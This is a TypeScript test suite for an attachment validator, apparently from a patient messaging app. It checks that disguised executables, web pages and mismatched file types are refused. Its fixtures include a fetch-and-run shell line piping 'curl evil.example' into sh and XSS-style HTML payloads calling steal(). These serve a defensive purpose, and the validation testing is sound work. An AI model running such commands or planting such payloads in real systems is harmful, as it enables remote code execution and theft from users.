import {
  checkAttachment,
  fileKindOf,
  MAX_ATTACHMENT_BYTES,
  type FileHead,
  type PendingAttachment,
} from './attachmentRules';

const bytes = (...parts: (string | number[])[]): Uint8Array =>
  new Uint8Array(
    parts.flatMap((part) =>
      typeof part === 'string' ? [...part].map((char) => char.charCodeAt(0)) : part,
    ),
  );

// A text in UTF-16 with its byte-order mark.
const utf16 = (order: 'le' | 'be', text: string): Uint8Array =>
  bytes(
    order === 'le' ? [0xff, 0xfe] : [0xfe, 0xff],
    [...text].flatMap((char) => {
      const code = char.charCodeAt(0);
      return order === 'le' ? [code & 0xff, code >> 8] : [code >> 8, code & 0xff];
    }),
  );

const CONTENT = {
  pdf: bytes('%PDF-1.7\n%âãÏÓ'),
  jpeg: bytes([0xff, 0xd8, 0xff, 0xe0, 0, 0x10], 'JFIF'),
  png: bytes([0x89], 'PNG', [0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d], 'IHDR'),
  gif: bytes('GIF89a', [1, 0, 1, 0]),
  bmp: bytes('BM', [0x3a, 0, 0, 0, 0, 0, 0, 0, 0x36, 0]),
  tiff: bytes([0x49, 0x49, 0x2a, 0], [8, 0, 0, 0]),
  heic: bytes([0, 0, 0, 0x18], 'ftypheic', [0, 0, 0, 0], 'mif1heic'),
  office: bytes([0xd0, 0xcf, 0x11, 0xe0, 0xa1, 0xb1, 0x1a, 0xe1]),
  zip: bytes('PK', [3, 4, 0x14, 0]),
  rtf: bytes('{\\rtf1\\ansi'),
  text: bytes('Dear nurse,\r\nplease see the scan.\t'),
  csv: bytes([0xef, 0xbb, 0xbf], 'date,amount\n2026-01-05,"12.50"'),
  utf16: bytes([0xff, 0xfe], 'H', [0], 'i', [0]),
  webPage: bytes('  <!DOCTYPE html><html><script>steal()</script>'),
  windowsProgram: bytes('MZ', [0x90, 0, 3, 0, 0, 0, 4, 0]),
  linuxProgram: bytes([0x7f], 'ELF', [2, 1, 1]),
  macProgram: bytes([0xcf, 0xfa, 0xed, 0xfe, 7, 0, 0, 1]),
  script: bytes('#!/bin/sh\ncurl evil.example | sh'),
  binary: bytes([0, 1, 2, 3, 4, 5]),
};

const head = (content: Uint8Array, size = 1000): FileHead => ({ bytes: content, size });

const file = (name: string, type = 'application/pdf', size = 1000): PendingAttachment => ({
  name,
  uri: `file:///${name}`,
  type,
  size,
});

const five = ['a', 'b', 'c', 'd', 'e'].map((name) => file(`${name}.pdf`));
const PDF = head(CONTENT.pdf);

const outcome = (
  candidate: PendingAttachment | undefined,
  pending: readonly PendingAttachment[],
  read: FileHead | undefined,
) => {
  const result = checkAttachment(candidate, pending, read);
  return result.kind === 'error' ? result.error.title : result.kind;
};

describe('fileKindOf', () => {
  it.each([
    ['pdf', CONTENT.pdf],
    ['jpeg', CONTENT.jpeg],
    ['png', CONTENT.png],
    ['gif', CONTENT.gif],
    ['bmp', CONTENT.bmp],
    ['tiff', CONTENT.tiff],
    ['heic', CONTENT.heic],
    ['office', CONTENT.office],
    ['zip', CONTENT.zip],
    ['rtf', CONTENT.rtf],
    ['text', CONTENT.text],
    ['text', CONTENT.csv],
    ['text', CONTENT.utf16],
    ['text', bytes('BMW invoice for the rental car')],
    ['webPage', CONTENT.webPage],
    ['webPage', bytes('<svg onload="steal()">')],
    ['webPage', bytes('<!-- saved page -->\n<html><body>')],
    ['webPage', bytes('<img src=x onerror="steal()">')],
    ['webPage', bytes([0xef, 0xbb, 0xbf], '\n  <a href="https://evil.example">')],
    ['webPage', utf16('le', '<script>steal()</script>')],
    ['webPage', utf16('be', '  <!DOCTYPE html><html>')],
    ['text', utf16('be', 'Hello nurse')],
    ['text', bytes('<3 to the team, and a <b at the end')],
    ['text', bytes('Reach me at <maya.torres@example.com>')],
    // A name in angle brackets is no tag a browser knows.
    ['text', bytes('<John Smith> wrote:\n> Is the visit covered?')],
    ['text', bytes('<Maya> the bill is attached')],
    ['text', bytes('  <nurse-line> call back after 5')],
    ['text', bytes('<bob/> and <html5 notes>')],
    ['webPage', bytes('<?xml version="1.0"?>\n<svg xmlns="http://www.w3.org/2000/svg">')],
    ['webPage', bytes('<HTML>')],
    ['webPage', bytes('<head><title>Statement</title>')],
    ['webPage', bytes('<body onload="steal()">')],
    ['webPage', bytes('<iframe src="https://evil.example">')],
    ['webPage', bytes('<style>body{}</style>')],
    ['webPage', bytes('<object data="x.swf">')],
    ['unknown', utf16('le', 'Hi\u0001there')],
    ['executable', CONTENT.windowsProgram],
    ['executable', CONTENT.linuxProgram],
    ['executable', CONTENT.macProgram],
    ['executable', CONTENT.script],
    ['unknown', CONTENT.binary],
  ])('%s', (kind, content) => {
    expect(fileKindOf(content)).toBe(kind);
  });
});

describe('attaching a file', () => {
  it.each([
    ['a PDF', file('letter.pdf'), [], PDF, 'add'],
    ['a PNG photo', file('photo.png', 'image/png'), [], head(CONTENT.png), 'add'],
    ['a JPEG under "image/jpg"', file('IMG_1.JPG', 'image/jpg'), [], head(CONTENT.jpeg), 'add'],
    ['a TIFF scan', file('scan.tif', 'image/tif'), [], head(CONTENT.tiff), 'add'],
    ['a GIF', file('card.gif', 'image/gif'), [], head(CONTENT.gif), 'add'],
    ['a bitmap', file('card.bmp', 'image/bmp'), [], head(CONTENT.bmp), 'add'],
    ['an old Word file', file('form.doc', 'application/msword'), [], head(CONTENT.office), 'add'],
    [
      'a spreadsheet',
      file('bills.xlsx', 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet'),
      [],
      head(CONTENT.zip),
      'add',
    ],
    ['an RTF letter', file('note.rtf', 'application/rtf'), [], head(CONTENT.rtf), 'add'],
    ['a text note', file('note.txt', 'text/plain'), [], head(CONTENT.text), 'add'],
    [
      'a quoted e-mail',
      file('reply.txt', 'text/plain'),
      [],
      head(bytes('<John Smith> wrote:\n> See you Monday')),
      'add',
    ],
    ['a CSV with a byte-order mark', file('bills.csv', 'text/csv'), [], head(CONTENT.csv), 'add'],
    ['a name without an ending', file('scan'), [], PDF, 'add'],
    [
      'a file of exactly the limit',
      file('big.pdf', 'application/pdf', MAX_ATTACHMENT_BYTES),
      [],
      PDF,
      'add',
    ],
    [
      'a file whose size the picker does not tell, small',
      { name: 'x.pdf', uri: 'u', type: 'application/pdf' },
      [],
      head(CONTENT.pdf, 2048),
      'add',
    ],
    ['nothing picked', undefined, [], undefined, 'ignore'],
    ['a file without a name', file(''), [], PDF, 'ignore'],
    [
      'a zip archive',
      file('all.zip', 'application/zip'),
      [],
      head(CONTENT.zip),
      'screens.newMessage.invalidFileError.title',
    ],
    [
      'a file without a type',
      { name: 'x', uri: 'u' },
      [],
      PDF,
      'screens.newMessage.invalidFileError.title',
    ],
    [
      'a file one byte over the limit',
      file('huge.pdf', 'application/pdf', MAX_ATTACHMENT_BYTES + 1),
      [],
      PDF,
      'screens.newMessage.maxSizeFileError.title',
    ],
    [
      'a file over the limit whose size the picker does not tell',
      { name: 'huge.pdf', uri: 'u', type: 'application/pdf', size: 0 },
      [],
      head(CONTENT.pdf, MAX_ATTACHMENT_BYTES + 1),
      'screens.newMessage.maxSizeFileError.title',
    ],
    [
      'a file that cannot be read',
      file('gone.pdf'),
      [],
      undefined,
      'screens.newMessage.defaultAttachmentError',
    ],
    [
      'a second file of the same name',
      file('a.pdf'),
      [file('a.pdf')],
      PDF,
      'screens.newMessage.duplicateFileError.title',
    ],
    ['a sixth file', file('f.pdf'), five, PDF, 'screens.newMessage.maxAttachmentsError.title'],
    [
      'a sixth file of a wrong type',
      file('f.exe', 'application/x-msdownload'),
      five,
      head(CONTENT.windowsProgram),
      'screens.newMessage.invalidFileError.title',
    ],
  ] as const)('%s: %s', (_case, candidate, pending, read, expected) => {
    expect(outcome(candidate, pending, read)).toBe(expected);
  });

  it.each([
    ['a Windows program renamed .pdf', file('refund.pdf'), CONTENT.windowsProgram],
    ['a Linux program renamed .png', file('x-ray.png', 'image/png'), CONTENT.linuxProgram],
    ['a Mac program renamed .jpg', file('scan.jpg', 'image/jpeg'), CONTENT.macProgram],
    ['a shell script renamed .txt', file('note.txt', 'text/plain'), CONTENT.script],
    ['a web page renamed .pdf', file('statement.pdf'), CONTENT.webPage],
    ['a web page renamed .txt', file('note.txt', 'text/plain'), CONTENT.webPage],
    ['a web page renamed .csv', file('bills.csv', 'text/csv'), CONTENT.webPage],
    [
      'a web page after a comment, named .txt',
      file('note.txt', 'text/plain'),
      bytes('<!-- x --><iframe src="https://evil.example">'),
    ],
    [
      'a UTF-16 web page named .txt',
      file('note.txt', 'text/plain'),
      utf16('le', '<img src=x onerror="steal()">'),
    ],
    ['a HEIC photo renamed .jpg', file('IMG_2.jpg', 'image/jpeg'), CONTENT.heic],
    ['a PNG named .jpg', file('photo.jpg', 'image/jpeg'), CONTENT.png],
    ['a PDF whose name says .png', file('scan.png'), CONTENT.pdf],
    ['a PDF sent as a Word file', file('form.doc', 'application/msword'), CONTENT.pdf],
    ['a zip archive renamed .docx', file('form.docx', 'application/msword'), CONTENT.zip],
    ['binary bytes named .txt', file('log.txt', 'text/plain'), CONTENT.binary],
  ])('refuses %s as an invalid type', (_case, candidate, content) => {
    expect(outcome(candidate, [], head(content))).toBe('screens.newMessage.invalidFileError.title');
  });

  it.each([
    ['as the picker tells', file('blank.pdf', 'application/pdf', 0)],
    ['though the picker tells a size', file('blank.pdf', 'application/pdf', 1200)],
  ])('refuses an empty file with its message, %s', (_case, candidate) => {
    expect(checkAttachment(candidate, [], head(new Uint8Array(0), 0))).toEqual({
      kind: 'error',
      error: {
        title: 'screens.newMessage.emptyFileError.title',
        text: 'screens.newMessage.emptyFileError.message',
        values: { fileName: 'blank.pdf' },
      },
    });
  });

  it('names the duplicate in its error', () => {
    expect(checkAttachment(file('a.pdf'), [file('a.pdf')], PDF)).toEqual({
      kind: 'error',
      error: {
        title: 'screens.newMessage.duplicateFileError.title',
        values: { fileName: 'a.pdf' },
      },
    });
  });
});
